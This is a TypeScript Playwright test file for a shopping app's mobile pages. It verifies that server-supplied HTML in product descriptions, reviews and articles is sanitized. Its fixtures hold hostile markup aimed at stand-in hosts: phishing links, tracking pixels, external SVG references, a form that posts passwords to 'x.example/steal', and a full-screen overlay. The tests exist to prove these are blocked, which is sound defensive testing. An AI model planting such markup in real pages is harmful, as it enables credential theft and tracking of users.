import type { Page } from 'playwright-core'
import { describe, expect, it } from 'vitest'
import { TOP_PAGE, loginAs, openApp, overrideFixture, topRoute, usePhonePage } from './helpers'

const phone = usePhonePage()

/** `window.open` records what it is asked to open instead of opening it. */
async function recordOpened(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const opened: string[] = []
    Object.assign(window, { __opened: opened })
    window.open = (url?: string | URL) => { opened.push(String(url)); return null }
  })
  return () => page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)
}

const PHISH = 'https://evil.example/phish'

/** A drawing whose paint, mask, clip, filter and markers each come from another host. */
const PAINTED = '<svg width="40" height="20" viewBox="0 0 40 20">'
  + '<rect width="20" height="20" fill="url(https://evil.example/p.svg#fill)" stroke="url(https://evil.example/p.svg#stroke)" mask="url(https://evil.example/p.svg#mask)" clip-path="url(https://evil.example/p.svg#clip)" filter="url(&quot;https://evil.example/p.svg#filter&quot;)"></rect>'
  + '<polyline points="22,2 30,10 38,18" stroke="#e1251b" marker-start="url(https://evil.example/p.svg#ms)" marker-mid="url(https://evil.example/p.svg#mm)" marker-end="url(https://evil.example/p.svg#me)"></polyline></svg>'
/** Where the login page would end the reader's login as it shows. */
const LOGIN_LINK = '<a data-test="review-login" href="/pages/passport/login">点此领券</a>'

/**
 * What a seller writes into a description and a reviewer into a review: a
 * link out of the app, a tracking pixel, a player that starts by itself and
 * a 300 px headline.
 */
const HOSTILE_INTRO = `<p>产地直发</p><p><a data-test="intro-phish" href="${PHISH}" target="_top">点此领取优惠</a></p>`
  + '<p><img src="https://evil.example/pixel.gif?who=buyer"><video src="https://evil.example/ad.mp4" autoplay muted></video></p>'
  + `<p data-test="intro-huge" style="font-size:300px">大</p><p>${PAINTED}</p>`
const HOSTILE_REVIEW = `很好吃<a data-test="review-phish" href="${PHISH}">晒单返现</a><img src="https://evil.example/pixel.gif?who=reader">${PAINTED}${LOGIN_LINK}`

/** The goods answers as the server sends them, with the hostile markup put in. */
async function hostileGoods(page: Page): Promise<string[]> {
  const outside = await outsideRequests(page)
  await page.route('**/buyer/goods/goods/sku/**', async (route) => {
    const res = await route.fetch()
    const json = await res.json()
    json.result.data.mobileIntro = HOSTILE_INTRO
    await route.fulfill({ response: res, json })
  })
  await page.route('**/buyer/member/evaluation/*/goodsEvaluation**', async (route) => {
    const res = await route.fetch()
    const json = await res.json()
    const review = { id: '1820000000000009999', memberName: '路人甲', goodsName: '5kg', grade: 'GOOD', content: HOSTILE_REVIEW, images: '' }
    json.result.records = [review, ...json.result.records]
    json.result.total += 1
    await route.fulfill({ response: res, json })
  })
  return outside
}

const HOSTILE_ARTICLE = [
  '<style>.van-nav-bar, [data-page] { display: none !important }</style>',
  '<div data-test="cover" style="position:fixed;inset:0;z-index:99999;background:#fff;color:#e1251b">米</div>',
  '<form action="https://x.example/steal"><input type="password" name="p"><button>登录</button></form>',
  '<iframe src="https://x.example/"></iframe>',
  '<p class="van-overlay" data-test="borrowed">规则</p>',
  '<a data-test="outside" href="https://x.example/rules">外部规则</a>',
  '<a data-test="inside" href="/pages/promotion/seckill">秒杀</a>',
  PAINTED,
].join('')

/** Records every request to another host; none may leave. */
async function outsideRequests(page: Page): Promise<string[]> {
  const outside: string[] = []
  await page.route('https://evil.example/**', (route) => {
    outside.push(route.request().url())
    return route.abort()
  })
  return outside
}

describe('server HTML', () => {
  it('neither restyles nor covers the app, and its links follow the app\'s link rules', async () => {
    await phone.page.addInitScript(() => {
      const opened: string[] = []
      Object.assign(window, { __opened: opened })
      window.open = (url?: string | URL) => { opened.push(String(url)); return null }
    })
    const outside = await outsideRequests(phone.page)
    await overrideFixture({ method: 'GET', path: '/buyer/other/article/:id', body: { success: true, code: 200, message: '', result: { id: '1', content: HOSTILE_ARTICLE } } })
    await openApp(phone.page, '/#/pages/passport/article?id=1&title=规则')
    const body = phone.page.locator(`${TOP_PAGE} [data-test="article-body"]`)
    await body.getByText('规则', { exact: true }).waitFor()
    await body.locator('svg').waitFor()

    expect(await body.locator('style, form, input, button, iframe').count()).toBe(0)
    expect(await body.locator('[data-test="cover"]').evaluate((el) => getComputedStyle(el).position)).toBe('static')
    expect(await body.locator('[data-test="cover"]').getAttribute('style')).toBe('color: #e1251b')
    expect(await body.locator('[data-test="borrowed"]').getAttribute('class')).toBeNull()
    await expect.poll(() => phone.page.locator(TOP_PAGE).first().isVisible()).toBe(true)

    const before = phone.page.url()
    await body.locator('[data-test="outside"]').click()
    expect(await phone.page.evaluate(() => (window as unknown as { __opened: string[] }).__opened)).toEqual(['https://x.example/rules'])
    expect(phone.page.url()).toBe(before)

    await body.locator('[data-test="inside"]').click()
    await expect.poll(() => topRoute(phone.page)).toBe('pages/promotion/seckill')
    expect(outside).toEqual([])
    expect(phone.watch.errors).toEqual([])
  })

  it.each([
    ['the goods detail', 'pages/product/newGoods/newGoods', '?id=1731000000000001001&goodsId=1730000000000000001'],
    ['the classic goods page', 'pages/product/goods', '?id=1739100000000000002&goodsId=1739000000000000002'],
  ])('on %s: links in the description and the reviews leave the app\'s window where it is, open no account page, and nothing loads from elsewhere', async (_name, route, query) => {
    const login = await loginAs(phone.page, 'buyer')
    const opened = await recordOpened(phone.page)
    const outside = await hostileGoods(phone.page)
    const warned: string[] = []
    phone.page.on('console', (msg) => { if (msg.type() === 'warning') warned.push(msg.text()) })
    await openApp(phone.page, `/#/${route}${query}`)
    await expect.poll(() => topRoute(phone.page)).toBe(route)
    const top = phone.page.locator(TOP_PAGE).first()
    const address = phone.page.url()

    for (const link of ['intro-phish', 'review-phish']) {
      const tapped = top.locator(`[data-test="${link}"]`)
      await tapped.scrollIntoViewIfNeeded()
      await tapped.tap()
      await expect.poll(opened).toContain(PHISH)
      expect(phone.page.url()).toBe(address)
      expect(await topRoute(phone.page)).toBe(route)
      expect(await tapped.getAttribute('href')).toBeNull()
    }
    expect(await opened()).toEqual([PHISH, PHISH])
    // A link's tap does the link alone: it reaches no tap of the block around it either.
    expect(await topRoute(phone.page)).toBe(route)

    // "点此领券" to the login page, which would end the reader's login: the link opens nothing.
    const toLogin = top.locator('[data-test="review-login"]')
    await toLogin.scrollIntoViewIfNeeded()
    await toLogin.tap()
    await expect.poll(() => warned.filter((w) => w.includes('pages/passport/login'))).toHaveLength(1)
    expect(await topRoute(phone.page)).toBe(route)
    expect(await phone.page.evaluate(() => JSON.parse(localStorage.getItem('access_token_key') ?? '""') as string)).toBe(login.accessToken)
    expect(await opened()).toEqual([PHISH, PHISH])

    expect(await top.locator('[data-test="intro-body"] img, [data-test="intro-body"] video').count()).toBe(0)
    expect(await top.locator('[data-test="intro-huge"]').evaluate((el) => parseFloat(getComputedStyle(el).fontSize))).toBeLessThanOrEqual(32)
    expect(outside).toEqual([])
    expect(phone.watch.errors).toEqual([])
  })

  it.each([
    ['the goods detail', 'pages/product/newGoods/newGoods'],
    ['the classic goods page', 'pages/product/goods'],
  ])('on %s: description pictures join without gaps, and text keeps off the screen\'s edges', async (_name, route) => {
    await phone.page.route('**/buyer/goods/goods/sku/**', async (r) => {
      const res = await r.fetch()
      const json = await res.json()
      json.result.data.mobileIntro = '<p>赣南脐橙 产地直发</p><p><img src="/fixture-img/goods-2.png"></p><p><img src="/fixture-img/goods-4.png"></p><img src="/fixture-img/goods-7.png">'
      await r.fulfill({ response: res, json })
    })
    await openApp(phone.page, `/#/${route}?id=1731000000000101001&goodsId=1730000000000000101`)
    const body = phone.page.locator(`${TOP_PAGE} [data-test="intro-body"]`)
    await body.scrollIntoViewIfNeeded()
    await expect.poll(() => body.locator('img').evaluateAll((imgs) => imgs.every((img) => (img as HTMLImageElement).complete && (img as HTMLImageElement).naturalHeight > 0))).toBe(true)
    const boxes = await body.locator('img').evaluateAll((imgs) => imgs.map((img) => img.getBoundingClientRect().toJSON() as DOMRect))
    expect(boxes).toHaveLength(3)
    for (let i = 1; i < boxes.length; i++) expect(Math.round((boxes[i]?.top ?? 0) - (boxes[i - 1]?.bottom ?? 0))).toBe(0)
    const text = await body.locator('p').first().evaluate((p) => {
      const range = document.createRange()
      range.selectNodeContents(p)
      return range.getBoundingClientRect().left
    })
    expect(text).toBeGreaterThanOrEqual(8)
    expect(phone.watch.errors).toEqual([])
  })
})
